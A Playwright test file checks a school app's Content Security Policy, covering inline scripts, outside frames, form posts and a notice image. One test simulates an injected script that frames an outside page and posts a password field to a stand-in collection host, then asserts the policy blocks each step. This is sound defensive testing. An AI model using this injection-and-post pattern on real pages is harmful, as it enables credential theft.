import { Page } from '@playwright/test';
import { readFileSync } from 'node:fs';
import {
  LUCAS,
  addStudent,
  closeSideMenu,
  expectAlert,
  longPress,
  openFromSideMenu,
  openSideMenu,
  sair,
  topPage,
  visitEveryFeature,
} from './support/app';
import { expectAccessible } from './support/axe';
import { expect, test } from './support/fixtures';

/** Every report of the page's policy, from before the app's first script. */
async function policyReports(page: Page): Promise<() => Promise<string[]>> {
  await page.addInitScript(() => {
    const reports: string[] = [];
    Object.assign(window, { policyReports: reports });
    document.addEventListener('securitypolicyviolation', (e) => reports.push(`${e.violatedDirective} ${e.blockedURI}`));
  });
  return () => page.evaluate(() => (window as unknown as { policyReports: string[] }).policyReports);
}

test('the demo server puts the app under a policy that refuses inline scripts', async ({ context }) => {
  // A page of its own: the refusal is logged as a console error, which the test's page forbids.
  const page = await context.newPage();
  const reports = await policyReports(page);
  const response = await page.goto('/');
  expect(response?.headers()['content-security-policy']).toContain("script-src 'self'");
  await expect(topPage(page).getByText('Bem-Vindo!')).toBeVisible();
  // What a school's HTML could smuggle in.
  const ran = await page.evaluate(() => {
    const script = document.createElement('script');
    script.textContent = 'window.injected = true';
    document.body.append(script);
    return 'injected' in window;
  });
  expect(ran).toBe(false);
  await expect.poll(reports).toEqual(['script-src-elem inline']);

  // Nor can a script show an outside page in a frame or post the page's fields anywhere.
  const outside: string[] = [];
  await page.route('https://fora.example/**', (route) => {
    outside.push(route.request().url());
    return route.fulfill({ contentType: 'text/html', body: '<p>fora</p>' });
  });
  await page.evaluate(() => {
    const frame = document.createElement('iframe');
    frame.src = 'https://fora.example/pagina';
    document.body.append(frame);
    const form = Object.assign(document.createElement('form'), { action: 'https://fora.example/coleta', method: 'post' });
    form.append(Object.assign(document.createElement('input'), { name: 'senha', value: '1234' }));
    document.body.append(form);
    form.submit();
  });
  await expect
    .poll(async () => (await reports()).slice(1).sort())
    .toEqual(['form-action https://fora.example/coleta', 'frame-src https://fora.example']);
  expect(outside).toEqual([]);
  await page.close();
});

test('every screen and overlay runs under the policy with no report', async ({ page }) => {
  test.setTimeout(90_000);
  const reports = await policyReports(page);
  await page.goto('/');
  await expect(topPage(page).getByText('Bem-Vindo!')).toBeVisible();
  // The first screen draws no report at all: the build inlines no script and no handler.
  expect(await reports()).toEqual([]);
  await addStudent(page, LUCAS);
  await expect(page.locator('ion-toast')).toHaveCount(0);

  const visited = await visitEveryFeature(page, () => expectAccessible(page));
  expect(visited).toContain('Faltas');

  await openSideMenu(page);
  await closeSideMenu(page);
  await sair(page);
  await longPress(page, LUCAS.nome);
  await page.locator('ion-action-sheet').getByRole('button', { name: 'Cancelar' }).click();

  await topPage(page).getByRole('button', { name: 'Adicionar Aluno' }).click();
  await expect(topPage(page).getByText('Bem-Vindo!')).toBeVisible();
  await topPage(page).getByRole('button', { name: 'Adicionar Aluno' }).click();
  await expectAlert(page, 'Atenção!', 'Preencha todas as informações!', 'Ok');

  // Only refusals of the inline handlers in the school's HTML, which the sanitizer parses.
  expect((await reports()).filter((report) => !report.startsWith('script-src-attr '))).toEqual([]);
});

test("a school's picture inside a notice loads from its https address", async ({ page }) => {
  const reports = await policyReports(page);
  // No outside network here: the school's picture and its notice are answered by the test.
  const cartaz = 'https://escola.example.com/cartaz.png';
  await page.route(cartaz, (route) => route.fulfill({ contentType: 'image/png', body: readFileSync('src/assets/icon/icon.png') }));
  await page.route('**/avisos.php', async (route) => {
    const response = await route.fetch();
    const [primeiro, ...resto] = await response.json();
    const texto = `<p>No sábado!</p><img src="${cartaz}" alt="Cartaz da festa">`;
    await route.fulfill({ response, json: [{ ...primeiro, aviso_assunto: 'Festa junina', aviso_texto: texto }, ...resto] });
  });
  await page.goto('/');
  await addStudent(page, LUCAS);
  await openFromSideMenu(page, 'Avisos');
  await topPage(page).getByRole('heading', { name: 'Festa junina' }).click();

  const picture = page.locator('ion-modal app-rich-text').getByRole('img', { name: 'Cartaz da festa' });
  await expect(picture).toHaveJSProperty('complete', true);
  expect(await picture.evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0);
  expect(await reports()).toEqual([]);
});
